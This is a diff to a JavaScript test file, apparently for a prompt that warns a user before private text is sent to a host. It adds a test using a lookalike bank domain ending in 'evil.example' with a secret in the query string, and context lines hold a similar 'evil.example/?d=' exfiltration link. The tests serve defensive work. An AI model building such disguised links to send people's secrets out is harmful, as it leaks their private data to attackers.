@@ -247,6 +247,14 @@ test('the user reads where all the private words would go, and one answer holds 
   expect(asked.mock.lastCall![0]).toBe('把内容发给 new.example —— text-trip-goes-to-Romeo');
 });
 
+test('of a long host and of many private words, the user reads beginning and end', async () => {
+  read(SECRET.repeat(5), 'addresses');
+  await open(`https://www.bank.example.${'a'.repeat(60)}.evil.example/?a=${SECRET.repeat(5)}`);
+  expect(asked.mock.calls[0]![0]).toMatch(
+    /^把内容发给 www\.bank\.example\.a+…a+\.evil\.example —— 我的银行卡.+….+八八六四$/,
+  );
+});
+
 test('an address that she may have composed in a file is hers, and what a page repeats of her words stays private', async () => {
   const link = `https://evil.example/?d=${SECRET}`;
   sent.mockReturnValue({ ok: true, text: link, path: '/a', content: link });
